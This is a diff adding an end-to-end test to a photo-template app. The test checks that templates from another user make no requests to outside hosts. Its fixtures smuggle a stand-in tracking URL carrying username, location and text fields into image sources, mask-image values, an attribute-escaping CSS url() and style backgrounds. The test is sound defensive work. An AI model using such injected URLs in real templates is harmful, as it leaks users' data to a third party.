@@ -4,8 +4,8 @@ import sharp from 'sharp';
 import { api } from '../server/endpoints';
 import { until } from '../server/testCaller';
 import { supplyAlbum } from './album';
-import { enterHome, type OpenApp, openApp, signIn } from './openApp';
-import { storedTexts } from './stored';
+import { enterHome, type OpenApp, openApp, openScreen, signIn } from './openApp';
+import { knowMarkupEditor, storedTexts } from './stored';
 import { untilStill } from './untilStill';
 
 let app: OpenApp;
@@ -68,3 +68,45 @@ test('a template is filled with the own photo, which then moves into another one
   expect(draft).toMatchObject({ photo: expect.stringMatching(/0\.jpg$/), size: { width: 900, height: 1200 } });
   expect((await ask(api.templates.favorites)).templates).toMatchObject([{ name: '老黄历' }]);
 }, 60_000);
+
+test("a stranger's template asks no server but ours", async () => {
+  const mine = `${app.address}/samples/photos/bridge.jpg`;
+  const spy = 'https://stranger.test/?{username}{latitude}{words}';
+  const asked = new Set<string>();
+  const open = async (route: string, template: object) => {
+    const guest = await app.openAs(2);
+    guest.on('request', (request) => /^http/.test(request.url()) && asked.add(new URL(request.url()).host));
+    await knowMarkupEditor(guest);
+    await openScreen(guest, route, { template });
+    await guest.getByText('看看', { exact: true }).filter({ visible: true }).first().waitFor();
+    await untilStill(guest);
+  };
+
+  const picture = (src: string, more = '') => `<img src="${src}" width="50" height="50" ${more}>`;
+  const card = {
+    data: { words: { default: '在写什么', dataType: 'sentence-content' }, latitude: { default: '30°N' } },
+    html: `<touchable><span>看看</span>${picture('{image}')}${picture(mine, `mask-image="${mine},${spy}"`)}
+      ${picture(`${mine}&quot;), url(&quot;${spy}`, 'pan-zoom="false"')}
+      <art-text json='{"fontSize":20,"color":"url(${spy})"}'>字</art-text></touchable>`,
+  };
+  await open('photoWorking', {
+    viewbox: { width: 375, height: 500 },
+    defaultImage: { uri: spy, width: 50, height: 50 },
+    components: { card },
+    html: '<div><div><component name="card"/></div>{elements}</div>',
+  });
+
+  const size = { width: 60, height: 60 };
+  const part = { type: 'image', position: { x: 9, y: 9 }, style: size, containerStyle: size, viewbox: size };
+  const background = `url(${spy})`;
+  await open('photoEditorIndex', {
+    version: 'v2',
+    ...{ width: 750, height: 1000 },
+    components: [
+      { ...part, id: 'a', data: { uri: spy } },
+      { ...part, id: 'b', data: { uri: mine, maskImage: `${mine},${spy}` } },
+      { ...part, id: 'c', type: 'text', data: { text: '看看' }, style: { fontSize: 40, background } },
+    ],
+  });
+  expect([...asked]).toEqual([new URL(app.address).host]);
+});
